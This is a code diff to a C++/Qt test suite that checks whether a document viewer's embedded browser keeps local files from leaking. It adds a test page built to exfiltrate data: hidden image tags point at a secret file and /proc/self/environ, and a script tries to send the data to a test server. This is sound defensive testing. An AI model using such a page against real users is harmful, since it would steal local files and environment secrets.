@@ -13,7 +13,9 @@
 #include <QTemporaryDir>
 #include <QTest>
 
+#include "model/DocumentNodes.h"
 #include "model/LinkResolver.h"
+#include "model/ReferencedFiles.h"
 #include "model/PVPObjModel.h"
 #include "model/stream/StrmPers.h"
 #include "support/BrowserTestUtil.h"
@@ -77,11 +79,15 @@ private:
         const QByteArray data = socket->readAll();
         Log += data;
         const QList<QByteArray> words = data.split(' ');
-        if (words.size() < 2 || words[0] != "GET")
+        if (words.size() < 2 || !data.contains("\r\n\r\n"))
             return;
-        const QByteArray body = Pages.value(QString::fromLatin1(words[1]));
-        if (body.isEmpty())
+        const QByteArray body = words[0] == "GET" ? Pages.value(QString::fromLatin1(words[1])) : QByteArray();
+        if (body.isEmpty()) {
+            // Answered, so that no page waits on it.
+            socket->write("HTTP/1.1 404 Not Found\r\nConnection: close\r\nContent-Length: 0\r\n\r\n");
+            socket->disconnectFromHost();
             return;
+        }
         socket->write("HTTP/1.1 200 OK\r\nContent-Type: text/html\r\nConnection: close\r\nContent-Length: " +
                       QByteArray::number(body.size()) + "\r\n\r\n" + body);
         socket->disconnectFromHost();
@@ -112,7 +118,9 @@ protected:
         const std::string fileName = (dir + "/Tour.pvp").toStdString();
         EXPECT_TRUE(SaveDocument(fileName, show.File.get()));
         std::unique_ptr<TNode> top = LoadDocument(fileName);
-        return std::unique_ptr<TFileNode>(static_cast<TFileNode*>(top.release()));
+        auto document = std::unique_ptr<TFileNode>(static_cast<TFileNode*>(top.release()));
+        RememberReferencedFiles(document.get());
+        return document;
     }
 
     struct TView {
@@ -129,6 +137,8 @@ protected:
         bool Show(TNode* node)
         {
             Link.SetTarget(&node->NodeLink());
+            const TFileNode* document = DocumentOf(node);
+            Browser->SetRestricted(!document || !document->Trusted());
             ComposePage(node);
             return navigateAndWait(Browser.get(), QString::fromStdString(RootUrl()));
         }
@@ -234,6 +244,7 @@ TEST_F(HostileTest, ForeignFramesGetNoExternal)
         " function (e) { window.frameProbe = e.data; });</script>\n<iframe src=\"http://" +
         server.Address().toStdString() + "/frame.htm\"></iframe>\n</body>\n</html>\n"));
     std::unique_ptr<TFileNode> doc = saveAndLoad(show, docDir);
+    doc->SetTrusted(true); // its frame comes from the web
     const std::string noObject = "null|{\"value\":{\"t\":\"null\"}}";
 
     // The document's own page keeps its object; the web page in it has none.
@@ -338,4 +349,78 @@ TEST_F(HostileTest, HostileFolderNameComposesAWorkingPage)
     EXPECT_EQ(view.Eval("apppath"), ProgramDirectory());
     EXPECT_EQ(evaluate(view.Browser.get(), "document.getElementById('pic').naturalWidth").toInt(), 29);
     EXPECT_EQ(evaluate(view.Browser.get(), "document.getElementsByTagName('b').length").toInt(), 0);
+}
+
+namespace {
+
+// Every route of the exfiltration page, for a restricted and for a trusted
+// document.
+class ExfiltrationTest : public HostileTest, public ::testing::WithParamInterface<bool> {};
+
+} // namespace
+
+TEST_P(ExfiltrationTest, NoRouteCarriesALocalFileOut)
+{
+    const bool trusted = GetParam();
+    writeFile(elsewhere.path() + "/secret.txt", "TOP SECRET");
+    writeFile(elsewhere.path() + "/planted.txt", "TOP SECRET");
+    writePicture(elsewhere.path() + "/secret.png", 29);
+    const std::string secretText = (elsewhere.path() + "/secret.txt").toStdString();
+    const std::string secretPicture = (elsewhere.path() + "/secret.png").toStdString();
+    TExampleShow show;
+    show.A->Source().SetText(std::string_view(
+        "<html>\n<head><title>Exfiltration</title></head>\n<body><div id=\"probe\">x</div>\n"
+        "<img id=\"secretpic\" src=\"" + secretPicture + "\">\n"
+        "<img src=\"" + secretText + "\" style=\"display:none\"><img src=\"/proc/self/environ\" style=\"display:none\">\n"
+        "<script>window.LEAK = '" + server.Address().toStdString() + "'; window.SECRET_PATH = '" + secretText +
+        "'; window.PLANTED_PATH = '" + (elsewhere.path() + "/planted.txt").toStdString() + "';</script>\n"
+        "<script>window.onload = function () {" + fixture("exfiltrate.js").toStdString() + "};</script>\n"
+        "</body>\n</html>\n"));
+    std::unique_ptr<TFileNode> doc = saveAndLoad(show, docDir);
+    doc->SetTrusted(trusted);
+
+    TView view;
+    ASSERT_TRUE(view.Show(doc->FindNode(1)));
+    QTRY_VERIFY_WITH_TIMEOUT(!evaluate(view.Browser.get(), "window.exfiltration").isNull(), kBrowserTimeoutMs);
+    const std::string got = view.Eval("window.exfiltration");
+    EXPECT_EQ(got.find("TOP SECRET"), std::string::npos) << got;
+    EXPECT_EQ(got.find("PATH="), std::string::npos) << got;
+    // The referenced picture outside the folder still shows.
+    EXPECT_EQ(evaluate(view.Browser.get(), "document.getElementById('secretpic').naturalWidth").toInt(), 29);
+    // The planted reference changed the node, not what may be read.
+    EXPECT_NE(static_cast<TPageNode*>(doc->FindNode(4))->Source().Text().find("planted.txt"), std::string::npos);
+
+    // Last, the page takes itself to the server with its data.
+    QSignalSpy loads(view.Browser.get(), &QWebEngineView::loadFinished);
+    evaluate(view.Browser.get(), "location.href = window.leakUrl; true");
+    if (trusted) {
+        QTRY_VERIFY_WITH_TIMEOUT(server.Log.contains("GET /img?"), kBrowserTimeoutMs);
+        QTRY_VERIFY_WITH_TIMEOUT(server.Log.contains("/navigate?"), kBrowserTimeoutMs);
+    } else {
+        // Nothing is to arrive: give every route time to try.
+        QTest::qWait(2500);
+        EXPECT_TRUE(server.Log.isEmpty()) << server.Log.left(2000).toStdString();
+        EXPECT_EQ(view.Browser->url().scheme(), kPvpScheme);
+    }
+    EXPECT_FALSE(server.Log.contains("TOP SECRET")) << server.Log.left(2000).toStdString();
+    EXPECT_FALSE(server.Log.contains("TOP%20SECRET")) << server.Log.left(2000).toStdString();
+}
+
+INSTANTIATE_TEST_SUITE_P(RestrictedAndTrusted, ExfiltrationTest, ::testing::Bool(),
+                         [](const ::testing::TestParamInfo<bool>& info) {
+                             return info.param ? "Trusted" : "Restricted";
+                         });
+
+TEST_F(HostileTest, LinkNodeFilePageGetsNoExternal)
+{
+    writeFile(docDir + "/local.htm", "<html><head><title>Local</title></head><body><script>"
+                                     "window.probe = String(window.external);</script></body></html>");
+    TView view;
+    ASSERT_TRUE(navigateAndWait(view.Browser.get(), QUrl::fromLocalFile(docDir + "/local.htm").toString()));
+    EXPECT_EQ(view.Browser->title(), "Local");
+    EXPECT_EQ(view.Eval("window.probe"), "null");
+    // The wizard's own form page is the one file page that gets the object.
+    view.Browser->SetFilePagesGetExternal(true);
+    ASSERT_TRUE(navigateAndWait(view.Browser.get(), QUrl::fromLocalFile(docDir + "/local.htm").toString()));
+    EXPECT_NE(view.Eval("window.probe"), "null");
 }
